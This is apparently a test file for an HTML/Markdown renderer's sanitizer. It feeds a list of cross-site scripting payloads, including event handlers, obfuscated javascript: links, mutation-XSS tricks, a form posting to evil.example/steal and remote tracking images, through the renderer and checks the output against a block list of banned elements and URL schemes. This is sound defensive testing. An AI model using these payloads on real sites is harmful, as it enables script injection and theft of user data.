// SPDX-License-Identifier: GPL-3.0-or-later
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { makeReader, payload } from './dom.js';

// Documents that try to run script, load from the network, navigate, frame
// or restyle the page. Rendered, none of it may be left active.
const hostile = [
  ['script element', '<script>alert(1)</script>\n\ntext <script src="https://evil.example/x.js"></script>'],
  ['event handlers', '<img src="x.png" onerror="alert(1)"> <div onclick="alert(1)" onmouseover="alert(2)">hi</div>\n\n<details open ontoggle="alert(1)"><summary>s</summary></details>'],
  ['javascript links in HTML', '<a href="javascript:alert(1)">a</a> <a href="JaVaScRiPt:alert(1)">b</a> <a href="jav&#x09;ascript:alert(1)">c</a> <a href="&#106;avascript:alert(1)">d</a>'],
  ['javascript links in Markdown', '[a](javascript:alert(1)) [b](JAVASCRIPT:alert(1)) [c](<javascript:alert(1)>) <javascript:alert(1)>\n\n[d]: vbscript:msgbox(1)\n\n[d]'],
  ['data and vbscript links', '<a href="data:text/html,<script>alert(1)</script>">a</a> <a href="vbscript:msgbox(1)">b</a> [c](data:text/html;base64,PHNjcmlwdD4=)'],
  ['frames and plugins', '<iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset><object data="x.swf"></object><embed src="x.swf"><applet code="x"></applet>'],
  ['forms', '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button formaction="https://evil.example">go</button><select><option>1</option></select><textarea>t</textarea></form>'],
  ['meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://evil.example">\n<base href="https://evil.example/">\n\n[relative](page.md)'],
  ['remote style sheets and styles', '<link rel="stylesheet" href="https://evil.example/x.css">\n<style>@import url(https://evil.example/y.css); body { display: none }</style>\n\n<p style="position:fixed;inset:0;background:url(https://evil.example/z.png)">cover</p>'],
  ['remote pictures', '![remote](https://evil.example/pixel.png) <img src="http://evil.example/p.png"> <img src="//evil.example/p.png"> <img srcset="https://evil.example/a.png 2x" src="local.png"> <picture><source srcset="https://evil.example/b.png"><img src="c.png"></picture> <table background="https://evil.example/bg.png"><tr><td>x</td></tr></table>'],
  ['svg with script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text x="0" y="15">x</text></a><animate onbegin="alert(1)" attributeName="x"/><set attributeName="onmouseover" to="alert(1)"/><foreignObject><iframe src="https://evil.example"></iframe></foreignObject><use href="https://evil.example/s.svg#x"/></svg>'],
  ['math and mutation tricks', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>\n\n<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>\n\n<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['templates and custom elements', '<template><script>alert(1)</script></template><x-foo onclick="alert(1)">custom</x-foo>'],
];

const BANNED = ['script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'form', 'input', 'button', 'select', 'textarea', 'meta', 'base', 'link', 'style'];
const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'background', 'poster', 'data', 'srcset'];

// What came from the document sits in the page's own segments.
function assertInert(element) {
  for (const child of element.children) assert.equal(child.className, 'segment');
  for (const node of element.querySelectorAll(':scope > .segment *')) {
    const name = node.localName.toLowerCase();
    assert.ok(!BANNED.includes(name), `<${name}> survived`);
    for (const attribute of node.attributes) {
      const attr = attribute.name.toLowerCase();
      assert.ok(!attr.startsWith('on'), `${attr} on <${name}> survived`);
      assert.notEqual(attr, 'style', `style on <${name}> survived`);
      if (URL_ATTRIBUTES.includes(attr)) {
        const value = attribute.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
        assert.doesNotMatch(value, /^(?:javascript|vbscript|data:text|https?:|\/\/)/, `${attr}="${attribute.value}" on <${name}>`);
        if (name === 'img' && attr === 'src') assert.match(value, /^(?:quillmere-image:|data:image\/)/);
      }
    }
  }
}

test('hostile HTML renders inert', async (t) => {
  for (const [name, source] of hostile) {
    await t.test(name, () => {
      const { reader, element } = makeReader();
      reader.render(payload(source));
      assertInert(element);
    });
  }
});

test('the safe parts survive sanitizing', () => {
  const { reader, element } = makeReader();
  reader.render(payload('<details><summary>More</summary>\n\n*inside*\n\n</details>\n\n<kbd>Ctrl</kbd> <a href="other.md" title="t">link</a> <abbr title="HyperText">HTML</abbr> <img src="pic.png" alt="p" width="20">'));
  assert.ok(element.querySelector('details > summary'));
  assert.ok(element.querySelector('details em'));
  assert.ok(element.querySelector('kbd'));
  assert.equal(element.querySelector('a').getAttribute('href'), 'other.md');
  assert.equal(element.querySelector('abbr').title, 'HyperText');
  assert.equal(element.querySelector('img').getAttribute('width'), '20');
});

test('ids and names from the document cannot clobber the page', () => {
  const { reader, element, document } = makeReader();
  reader.render(payload('<img name="getElementById"> <a id="reader">x</a> <form name="body"></form>\n\n# Title\n\n## Links'));
  assert.equal(typeof document.getElementById, 'function');
  assert.equal(document.getElementById('reader'), element);
  assert.deepEqual(
    Array.from(element.querySelectorAll('[id], [name]'), (node) => node.getAttribute('id') ?? node.getAttribute('name')),
    ['user-content-getElementById', 'user-content-reader', 'user-content-title', 'user-content-links'],
  );
});

test('raw HTML cannot forge a task check box', () => {
  const { reader, element } = makeReader();
  reader.render(payload('<span data-qm-task="test-nonce-guess:0:1">x</span> <span data-qm-task="x:0:1">y</span>\n\n- [ ] real'));
  const boxes = element.querySelectorAll('input');
  assert.equal(boxes.length, 1);
  assert.equal(element.querySelectorAll('[data-qm-task]').length, 0);
});
